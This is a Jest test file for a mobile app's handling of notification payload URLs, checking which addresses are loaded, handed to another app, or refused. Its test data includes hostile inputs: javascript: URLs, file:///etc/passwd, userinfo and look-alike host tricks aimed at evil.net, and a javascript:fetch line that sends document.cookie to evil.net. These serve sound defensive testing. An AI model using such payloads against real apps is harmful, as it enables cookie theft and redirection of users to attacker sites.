import { HomeScreenState, notificationTarget } from '../../src';
import type { NotificationLaunchDetails, ShellEvent } from '../../src';
import { fakeServices, RecordingController, settingsWith, settle } from './fakes';
import { siteDomainOf } from '../../config/startAddress';

const START = 'https://www.example.com/start/index.html';

function launchedWith(launch: NotificationLaunchDetails | null, overrides: Record<string, string | undefined> = {}) {
  const fakes = fakeServices({ launch });
  const events: ShellEvent[] = [];
  fakes.services.report = (event) => events.push(event);
  // The site's own domain, as the build works it out.
  fakes.services.siteDomain = siteDomainOf(START);
  const state = new HomeScreenState(settingsWith({ app_url: START, ...overrides }), fakes.services);
  const controller = new RecordingController();
  state.setUp();
  return { state, controller, events, ...fakes };
}

beforeEach(() => jest.useFakeTimers());
afterEach(() => jest.useRealTimers());

describe('opening the address of the notification that launched the app', () => {
  it.each<[string, 'loaded' | 'opened' | 'ignored', string | null]>([
    ['https://www.example.com/news/1', 'loaded', 'https://www.example.com/news/1'],
    ['HTTPS://WWW.EXAMPLE.COM/A', 'loaded', 'https://www.example.com/A'],
    [' https://www.example.com/x ', 'loaded', 'https://www.example.com/x'],
    // Release builds refuse cleartext: the site's own host loads over https, another host goes to another app.
    ['http://www.example.com/', 'loaded', 'https://www.example.com/'],
    ['http://elsewhere.example.net/a', 'opened', 'http://elsewhere.example.net/a'],
    ['/news/1', 'loaded', 'https://www.example.com/news/1'],
    ['news/1', 'loaded', 'https://www.example.com/start/news/1'],
    ['?id=3', 'loaded', 'https://www.example.com/start/index.html?id=3'],
    ['https://evil.net/x', 'opened', 'https://evil.net/x'],
    // User info and control characters are refused as in a link that opens the app.
    ['https://www.example.com@evil.net/', 'ignored', null],
    ['https://user@www.example.com/news/1', 'ignored', null],
    ['https://user:secret@www.example.com/', 'ignored', null],
    ['https://www.example.com/news/\t1', 'ignored', null],
    ['//evil.net/x', 'ignored', null],
    ['\\\\evil.net', 'ignored', null],
    ['\\evil.net\\x', 'ignored', null],
    ['/\\evil.net/x', 'ignored', null],
    ['/\t/evil.net/x', 'ignored', null],
    ['javascript:alert(1)', 'ignored', null],
    ['JavaScript:alert(1)', 'ignored', null],
    ['file:///etc/passwd', 'ignored', null],
    ['intent://x#Intent;S.browser_fallback_url=https%3A%2F%2Fwww.example.com%2F;end', 'ignored', null],
    ['mailto:someone@example.com', 'ignored', null],
    ['data:text/html,hi', 'ignored', null],
    ['   ', 'ignored', null],
  ])('payload %j is %s', async (payload, decision, url) => {
    const { state, controller, log, events } = launchedWith({ didNotificationLaunchApp: true, payload });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(decision === 'loaded' ? [`loadUrl ${url}`] : []);
    expect(log.filter((line) => line.startsWith('open'))).toEqual(decision === 'opened' ? [`open ${url}`] : []);
    expect(events).toEqual([expect.objectContaining({ type: 'notification', decision })]);
  });

  it('loads nothing before one second has passed, and loads at one second', async () => {
    const { state, controller } = launchedWith({ didNotificationLaunchApp: true, payload: '/news/1' });
    await settle();
    state.onCreated(controller);
    jest.advanceTimersByTime(999);
    await settle();
    expect(controller.calls).toEqual([]);
    jest.advanceTimersByTime(1);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/news/1']);
  });

  it.each<[string, NotificationLaunchDetails | null]>([
    ['no launch details', null],
    ['a launch no notification caused', { didNotificationLaunchApp: false, payload: '/news/1' }],
    ['an absent flag', { payload: '/news/1' }],
    ['an empty payload', { didNotificationLaunchApp: true, payload: '' }],
    ['a null payload', { didNotificationLaunchApp: true, payload: null }],
    ['an absent payload', { didNotificationLaunchApp: true }],
  ])('%s loads nothing and does not wait', async (_name, launch) => {
    const { state, controller, log } = launchedWith(launch);
    state.onCreated(controller);
    await settle();
    expect(jest.getTimerCount()).toBe(0);
    expect(log).toEqual(launch === null ? ['launch details'] : ['launch details', 'clear launch details']);
    expect(controller.calls).toEqual([]);
  });

  it('loads nothing when the web view still does not exist after the wait', async () => {
    const { state, log, uncaught } = launchedWith({ didNotificationLaunchApp: true, payload: 'https://www.example.com/a' });
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(state.hasWebViewController).toBe(false);
    expect(log).toEqual(['launch details', 'clear launch details']);
    expect(uncaught).toEqual([]);
  });

  it('routes the payload by the link rules of the mode in force', async () => {
    const { state, controller } = launchedWith(
      { didNotificationLaunchApp: true, payload: 'https://evil.net/' },
      { open_external_url_only: '0' },
    );
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://evil.net/']);
  });

  it('never reports the contents of a payload it refused', async () => {
    const payload = 'javascript:fetch("https://evil.net/?c="+document.cookie)';
    const { state, controller, events } = launchedWith({ didNotificationLaunchApp: true, payload });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(JSON.stringify(events)).not.toContain('evil.net');
  });

  it('reads the launch details once: a home screen set up again in the process loads nothing', async () => {
    const { state, controller, services } = launchedWith({ didNotificationLaunchApp: true, payload: '/news/1' });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/news/1']);

    const again = new HomeScreenState(settingsWith({ app_url: START }), services);
    const second = new RecordingController();
    again.setUp();
    again.onCreated(second);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(second.calls).toEqual([]);
  });

  it('a failing clear still loads the address, and reports the failure', async () => {
    const { state, controller, services, uncaught } = launchedWith({ didNotificationLaunchApp: true, payload: '/news/1' });
    const failure = new Error('clear failed');
    services.notifications.clearLaunchDetails = () => Promise.reject(failure);
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/news/1']);
    expect(uncaught).toEqual([failure]);
  });

  it('a failing launch-details request goes to the uncaught report', async () => {
    const fakes = fakeServices();
    const failure = new Error('no notification service');
    fakes.services.notifications.getLaunchDetails = () => Promise.reject(failure);
    new HomeScreenState(settingsWith(), fakes.services).setUp();
    await settle();
    expect(fakes.uncaught).toEqual([failure]);
  });
});

describe('a notification tapped while the app runs or sits in the background', () => {
  function running(overrides: Record<string, string | undefined> = {}) {
    const screen = launchedWith(null, overrides);
    screen.state.onCreated(screen.controller);
    const stop = screen.state.listen();
    return { ...screen, stop };
  }

  it.each<[string, NotificationLaunchDetails, 'loaded' | 'opened' | 'ignored' | null, string | null]>([
    ['a path of the site', { didNotificationLaunchApp: true, payload: '/news/7' }, 'loaded', 'https://www.example.com/news/7'],
    [
      'an address of the site',
      { didNotificationLaunchApp: true, payload: 'https://shop.example.com/a' },
      'loaded',
      'https://shop.example.com/a',
    ],
    ['another site goes to the opener', { didNotificationLaunchApp: true, payload: 'https://evil.net/x' }, 'opened', 'https://evil.net/x'],
    [
      'a look-alike host goes to the opener',
      { didNotificationLaunchApp: true, payload: 'https://www.example.com.evil.net/' },
      'opened',
      'https://www.example.com.evil.net/',
    ],
    ['a script', { didNotificationLaunchApp: true, payload: 'javascript:alert(1)' }, 'ignored', null],
    ['a path that names another host', { didNotificationLaunchApp: true, payload: '//evil.net/' }, 'ignored', null],
    ['an action button', { didNotificationLaunchApp: false, payload: '/news/7' }, null, null],
    ['a tap without a payload', { didNotificationLaunchApp: true, payload: null }, null, null],
  ])('%s', async (_name, details, decision, url) => {
    const { taps, controller, log, events } = running();
    taps.emit(details);
    await settle();
    expect(jest.getTimerCount()).toBe(0);
    expect(controller.calls).toEqual(decision === 'loaded' ? [`loadUrl ${url}`] : []);
    expect(log.filter((line) => line.startsWith('open'))).toEqual(decision === 'opened' ? [`open ${url}`] : []);
    expect(events).toEqual(
      decision === null ? [] : [expect.objectContaining({ type: 'notification', decision, at: 'running', url: url ?? '' })],
    );
  });

  it('every tap loads, the last one last', async () => {
    const { taps, controller } = running();
    taps.emit({ didNotificationLaunchApp: true, payload: '/a' });
    taps.emit({ didNotificationLaunchApp: true, payload: '/b' });
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/a', 'loadUrl https://www.example.com/b']);
  });

  it("a tap during the launch tap's wait wins: the launch address is not loaded after it", async () => {
    const { state, controller, taps, events } = launchedWith({ didNotificationLaunchApp: true, payload: '/old' });
    state.onCreated(controller);
    state.listen();
    await settle();
    taps.emit({ didNotificationLaunchApp: true, payload: '/new' });
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/new']);
    expect(events.map((event) => event.type === 'notification' && [event.decision, event.at])).toEqual([
      ['loaded', 'running'],
      ['ignored', 'launch'],
    ]);
  });

  it('stops taking taps once the host stops listening', async () => {
    const { taps, controller, stop } = running();
    expect(taps.size).toBe(1);
    stop();
    expect(taps.size).toBe(0);
    taps.emit({ didNotificationLaunchApp: true, payload: '/a' });
    await settle();
    expect(controller.calls).toEqual([]);
  });
});

describe('a payload and a link that opens the app follow one rule', () => {
  it.each([
    ['https://user@www.example.com/news/1', 'it carries a user name or password'],
    ['https://:pw@www.example.com/', 'it carries a user name or password'],
    ['https://www.example.com/a\nb', 'it contains control characters'],
  ])('%j is refused by both, for the same reason', async (address, reason) => {
    const { state, controller, events } = launchedWith({ didNotificationLaunchApp: true, payload: address });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    state.onIncomingLink(address);
    await settle();
    expect(controller.calls).toEqual([]);
    expect(events).toEqual([
      expect.objectContaining({ type: 'notification', decision: 'ignored', reason: `the payload is refused: ${reason}` }),
      expect.objectContaining({ type: 'incoming-link', decision: 'ignored', reason: `the link is refused: ${reason}` }),
    ]);
  });
});

describe('notificationTarget', () => {
  it.each([
    ['/a', 'not an address', null],
    ['/a', '', null],
    ['https://x.org/a', 'not an address', 'https://x.org/a'],
  ])('payload %j against start address %j gives %j', (payload, start, target) => {
    expect(notificationTarget(payload, start)).toBe(target);
  });
});
